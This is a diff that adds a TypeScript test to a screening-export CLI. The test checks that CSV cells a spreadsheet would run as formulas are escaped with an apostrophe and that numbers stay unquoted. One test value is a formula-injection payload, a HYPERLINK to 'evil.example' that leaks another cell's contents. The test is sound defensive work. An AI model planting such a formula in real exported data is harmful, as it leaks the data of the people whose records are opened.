@@ -3,6 +3,8 @@
 import assert from 'node:assert/strict';
 import { PassThrough } from 'node:stream';
 import { test } from 'node:test';
+import type { Json } from '@orlenza/contract/protocol';
+import { parse } from 'csv-parse/sync';
 import { dayStart, exportScreenings } from '../src/cli/export-screenings.js';
 import { openSqliteStore } from '../src/store/sqlite-store.js';
 
@@ -65,6 +67,59 @@ test('export of a day with a pass and a fail, as CSV and as JSON', async () => {
       ],
     );
     assert.throws(() => dayStart('2021-02-30', '--to'), /--to is a day as YYYY-MM-DD/);
+  } finally {
+    await store.close();
+  }
+});
+
+test('cells a spreadsheet would run come out as text; numbers stay numbers', async () => {
+  const store = openSqliteStore(':memory:');
+  try {
+    const day = dayStart('2021-03-04', '--from');
+    // [stored contactwho, stored EMPLOYEEKEY, the cells read back]
+    const cases: [Json, Json, string, string][] = [
+      ['=1+1', 1, "'=1+1", '1'],
+      ['+1', 2, "'+1", '2'],
+      ['-1', 3, "'-1", '3'],
+      ['@x', 4, "'@x", '4'],
+      ['\t=1', 5, "'\t=1", '5'],
+      ['\r=1', 6, "'\r=1", '6'],
+      [
+        '=HYPERLINK("http://evil.example/?leak="&B2,"Details")',
+        7,
+        `'=HYPERLINK("http://evil.example/?leak="&B2,"Details")`,
+        '7',
+      ],
+      ['Lee, "Bo"', -5, 'Lee, "Bo"', '-5'],
+      ['Ann', '-5', 'Ann', "'-5"],
+      ['Bo', 2.5, 'Bo', '2.5'],
+    ];
+    for (const [i, [who, key]] of cases.entries()) {
+      await store.write({
+        kind: 'add',
+        collection: 'screening',
+        data: {
+          aid: 'ACME',
+          timestamp: day.getTime() + i * 1000,
+          pass: true,
+          contactwho: who,
+          EMPLOYEEKEY: key,
+          CONTACTNUMBER: '@SUM(A1:A9)',
+        },
+      });
+    }
+    const out = new PassThrough();
+    let text = '';
+    out.on('data', (chunk: Buffer) => (text += chunk.toString()));
+    await exportScreenings(store, { clientKey: 'ACME', from: day, to: day, format: 'csv' }, out);
+    const rows = parse(text, { columns: true }) as Record<string, string>[];
+    assert.deepEqual(
+      rows.map((r) => [r.name, r.employeeKey]),
+      cases.map(([, , name, key]) => [name, key]),
+    );
+    assert.ok(rows.every((r) => r.contactNumber === "'@SUM(A1:A9)"));
+    // Unquoted, so a spreadsheet reads it as the number it is.
+    assert.match(text, /^[^\n]*,"Lee, ""Bo""",-5,/m);
   } finally {
     await store.close();
   }
